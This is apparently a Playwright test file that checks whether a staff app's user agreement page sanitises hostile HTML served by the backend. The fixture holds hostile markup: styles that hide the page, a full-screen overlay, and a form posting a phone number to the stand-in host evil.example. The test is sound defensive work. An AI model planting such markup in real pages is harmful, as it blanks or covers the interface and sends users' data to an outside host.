import { expect, test } from './support/test';
import { expectAccessible } from './support/accessibility';
import { PHONES, signInAs, withoutAppHint } from './support/session';

// What a backend text could carry to blank, cover or leave the app: each piece follows readable text.
const HOSTILE_TEXT = [
  '<p>Соглашение с вложенной разметкой.</p>',
  '<style>body { display: none }</style>',
  '<p>Второй абзац.</p>',
  '<svg><style>* { visibility: hidden }</style></svg>',
  '<div id="cover" style="position: fixed; inset: 0; z-index: 9999; background: red">Перекрытие</div>',
  '<form action="https://evil.example/steal" method="post">',
  '<input name="phone" value="+79000000002"><button type="submit">Отправить</button>',
  '</form>',
  '<p style="color: rgb(255, 150, 43)">Оранжевый текст.</p>',
].join('');

test.describe('an agreement text with hostile markup', () => {
  test('shows its text and nothing else happens', async ({ page }) => {
    await withoutAppHint(page);
    await signInAs(page.request, PHONES.cleaner);
    await page.route('**/proxy_request/Employee.GetLastUserAgreement', (route) =>
      route.fulfill({ json: { ok: true, data: { Text: HOSTILE_TEXT, Version: 'hostile' } } }),
    );
    const own = new URL(test.info().project.use.baseURL ?? '').origin;
    const outside: string[] = [];
    page.on('request', (request) => {
      if (new URL(request.url()).origin !== own) outside.push(request.url());
    });

    await page.goto('/staff/agreement_check');
    const text = page.locator('.agreement__text');
    await expect(text.getByText('Соглашение с вложенной разметкой.')).toBeVisible();
    await expect(text.getByText('Второй абзац.')).toBeVisible();
    await expectAccessible(page);
    await expect(text.getByText('Оранжевый текст.')).toHaveCSS('color', 'rgb(255, 150, 43)');

    // no style of the text restyles the page, nothing of it covers the page, nothing of it can post
    await expect(page.locator('body')).toBeVisible();
    await expect(page.locator('body')).toHaveCSS('display', 'block');
    await expect(text.getByText('Перекрытие')).toHaveCSS('position', 'static');
    await expect(text.locator('style, svg, form, input, button, [style*="position"]')).toHaveCount(0);
    await expect(page.locator('style:not([id="pull-to-refresh-js-style"])')).toHaveCount(0);

    // the header's back arrow takes the press, as nothing lies over it
    await page.getByRole('button', { name: 'Назад' }).click();
    await expect(page).toHaveURL(/\/staff\/profile$/);
    expect(outside).toEqual([]);
  });
});
